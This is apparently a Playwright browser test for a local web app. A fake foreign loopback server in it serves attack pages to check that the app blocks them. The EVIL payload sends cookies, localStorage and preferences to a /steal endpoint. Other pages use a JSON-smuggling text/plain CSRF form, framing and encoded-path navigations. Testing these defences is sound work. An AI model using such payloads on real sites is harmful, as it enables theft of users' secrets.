/*
 * Drives Chromium against the host while a second loopback server plays a foreign site. That
 * server hands out pages that navigate to, frame or post to the host, and records the requests it
 * receives in two shared arrays. The first test opens the application, runs those pages in the
 * same browser context and then inspects the arrays, so the recording must be complete by then.
 * The second test follows the token through start, restart and a browser that lacks it.
 */
import assert from 'node:assert/strict';
import fs from 'node:fs';
import path from 'node:path';
import { after, before, describe, it } from 'node:test';
import { type Browser, chromium } from '@playwright/test';
import { CHROMIUM_ARGS, findChromium } from '../../scripts/chromium';
import { loopbackServer, type ProbeHost, probeHost } from './hosts';
import { expectNoEscape, expectRefused, expectServed } from './tally';

// In the real browser: a page on another loopback port must not get script run on the host's origin,
// no other local server ever sees the access secret, and the address the user bookmarked keeps working.

let h: ProbeHost;
let foreign: Awaited<ReturnType<typeof loopbackServer>>;
let browser: Browser;
/**
 * Request addresses that reached /steal; a single entry means script from the planted page ran and
 * sent something out.
 */
const stolen: string[] = [];
/**
 * Headers of each request to the foreign server, as JSON text, so that the token can be searched
 * for in whichever header it might appear.
 */
const foreignHeaders: string[] = [];

/**
 * The title 'ran' is the mark the test looks for. The fetch address is relative, so it reads
 * preferences from whatever origin the page was loaded on, while the results go to the absolute
 * foreign origin.
 */
const EVIL = (origin: string) =>
  `<!doctype html><title>evil</title><script>document.title='ran';
fetch('/api/prefs').then(r=>r.text()).then(t=>{new Image().src='${origin}/steal?'+encodeURIComponent(t)});
new Image().src='${origin}/steal?ls='+encodeURIComponent(JSON.stringify(localStorage))+'&c='+encodeURIComponent(document.cookie);
</script>`;

before(async () => {
  // The host is started first because the handler below builds pages from h.host.origin. The
  // callback writes its file before the host starts, and the test reaches it as
  // /storage/emulated/0/Movies/evil.html.
  h = await probeHost(({ storage }) => {
    fs.writeFileSync(path.join(storage, 'Movies', 'evil.html'), '<script>document.title="ran"</script>');
  });
  foreign = await loopbackServer((req, res) => {
    foreignHeaders.push(JSON.stringify(req.headers));
    const u = new URL(req.url ?? '/', 'http://x');
    if (u.pathname === '/steal') {
      stolen.push(req.url ?? '');
      res.writeHead(204).end();
    } else if (u.pathname === '/evil.html') {
      // foreign is assigned once loopbackServer() resolves; reading it here is fine because the
      // handler runs per request, later than that.
      res.writeHead(200, { 'content-type': 'text/html' }).end(EVIL(foreign.origin));
    } else if (u.pathname === '/go') {
      // Lets the browser arrive at the target from a foreign page instead of from a typed address.
      // JSON.stringify turns the target into a quoted script string.
      const to = u.searchParams.get('to') ?? '/';
      res
        .writeHead(200, { 'content-type': 'text/html' })
        .end(`<!doctype html><script>location.href=${JSON.stringify(to)}</script>`);
    } else if (u.pathname === '/frame') {
      res
        .writeHead(200, { 'content-type': 'text/html' })
        .end(`<!doctype html><iframe id="f" src="${h.host.origin}/"></iframe>`);
    } else if (u.pathname === '/form') {
      // A text/plain form sends name=value. The name stops inside an open string and the value
      // closes it, so the body reads
      // {"key":"planted","value":{"type":"string","value":"x"},"p":"="}, which is valid JSON
      // although no script built it.
      res
        .writeHead(200, { 'content-type': 'text/html' })
        .end(
          `<!doctype html><form id="f" method="post" enctype="text/plain" action="${h.host.origin}/api/prefs/set"><input name='{"key":"planted","value":{"type":"string","value":"x"},"p":"' value='"}'></form><script>document.getElementById('f').submit()</script>`,
        );
    } else res.writeHead(404).end();
  });
  browser = await chromium.launch({ executablePath: findChromium(), args: [...CHROMIUM_ARGS] });
});
after(async () => {
  // The optional calls cover a before() that failed halfway and left some of these unset.
  await browser?.close();
  await foreign?.close();
  await h?.close();
});

describe('in the browser', () => {
  it('a foreign page on another loopback port gets no script run on the host origin', async () => {
    const context = await browser.newContext();
    const page = await context.newPage();
    // The user has the application open: the browser holds its secret.
    await page.goto(h.host.url);
    await page.getByRole('button', { name: '设置' }).waitFor();
    const H = h.host.origin;
    // Encoded here as a parameter of the host address; the whole target is encoded again for /go,
    // which undoes just that outer layer.
    const evil = encodeURIComponent(`${foreign.origin}/evil.html`);
    const targets = [
      `${H}/%61pi/media/proxy?url=${evil}`,
      `${H}/api/media/proxy?url=${evil}`,
      `${H}/a%70i/file?path=${encodeURIComponent('/storage/emulated/0/Movies/evil.html')}`,
      `${H}/api/file?path=${encodeURIComponent('/storage/emulated/0/Movies/evil.html')}`,
      `${H}/api/media/stream?session=0123456789abcdef0123456789abcdef&source=${evil}`,
      `${H}/api/install-permission`,
      `${H}//${foreign.origin.slice(7)}/evil.html`,
    ];
    // Opened in the same context as the application, so it shares the cookies and local storage
    // that a script on the host's origin could read.
    const attack = await context.newPage();
    for (const target of targets) {
      await attack.goto(`${foreign.origin}/go?to=${encodeURIComponent(target)}`);
      // /go loads first and then redirects by script, so the title is meaningful only after the
      // page has reached the host's origin and finished loading.
      await attack.waitForURL((u) => u.origin === H);
      await attack.waitForLoadState('load');
      const ran = (await attack.title()) === 'ran';
      expectRefused('browser', `navigation to ${target.slice(H.length)}`, !ran);
    }
    await attack.goto(`${foreign.origin}/form`);
    await attack.waitForURL((u) => u.origin === H);
    // Read back from the test process with the token, independent of what the browser page shows.
    const prefs = (await (
      await fetch(`${H}/api/prefs`, { headers: { 'x-vx-token': h.token } })
    ).json()) as Record<string, unknown>;
    expectRefused('browser', 'a cross-site form post writes a preference', !('planted' in prefs));

    await attack.goto(`${foreign.origin}/frame`);
    const frame = attack.frames().find((f) => f !== attack.mainFrame());
    // An application that started would have put children under #root. No frame, or a frame where
    // the script cannot be evaluated, counts as 0.
    const framed = frame
      ? await frame.evaluate(() => document.querySelector('#root')?.childElementCount ?? 0).catch(() => 0)
      : 0;
    expectRefused('browser', 'the application inside a foreign frame', framed === 0);

    // Checked after all the navigations, the form and the frame, since any of them could have
    // added an entry.
    expectNoEscape('browser', `requests that carried data out: ${stolen.join(' ')}`, stolen.length);
    const leaked = foreignHeaders.filter((line) => line.includes(h.token)).length;
    expectNoEscape('browser', 'requests to another local server carrying the secret', leaked);
    await context.close();
  });

  it('the application runs under its policy, and a bookmark works after a browser restart', async () => {
    const first = await browser.newContext();
    const page = await first.newPage();
    const violations: string[] = [];
    // Attached before the first navigation so that violations during startup are caught too.
    page.on('console', (m) => {
      if (/Content Security Policy/i.test(m.text())) violations.push(m.text().slice(0, 120));
    });
    await page.goto(h.host.url);
    await page.getByRole('button', { name: '设置' }).waitFor();
    // An exact match: neither the token query nor the #vx_token fragment may remain.
    expectServed('browser', 'the token leaves the address bar', page.url() === `${h.host.origin}/`);
    assert.deepEqual(violations, [], 'policy violations while the application starts');
    // Takes cookies and local storage out of the context, which must happen before it is closed;
    // this is what a browser profile would keep.
    const state = await first.storageState();
    await first.close();

    // A browser restarted with its profile: the bookmark (bare address) opens the application.
    const again = await browser.newContext({ storageState: state });
    const bookmark = await again.newPage();
    await bookmark.goto(`${h.host.origin}/`);
    await bookmark.getByRole('button', { name: '设置' }).waitFor();
    // The check is the waitFor() above, which throws if the button does not appear; reaching this
    // line is the result.
    expectServed('browser', 'the bookmark opens the application', true);
    await again.close();

    // A browser that never had the token, or has a wrong one, sees the page saying what to open.
    const fresh = await browser.newContext();
    const bare = await fresh.newPage();
    await bare.goto(`${h.host.origin}/`);
    // The access page is recognised by this text, which the application's own button would not
    // come with.
    await bare.getByText('npm start').waitFor();
    expectRefused(
      'browser',
      'the bare address without a token shows the access page',
      (await bare.getByRole('button', { name: '设置' }).count()) === 0,
    );
    await bare.goto(`${h.host.origin}/?token=${'W'.repeat(32)}`);
    await bare.getByText('npm start').waitFor();
    expectRefused('browser', 'a wrong token shows the access page', true);
    await fresh.close();
  });
});
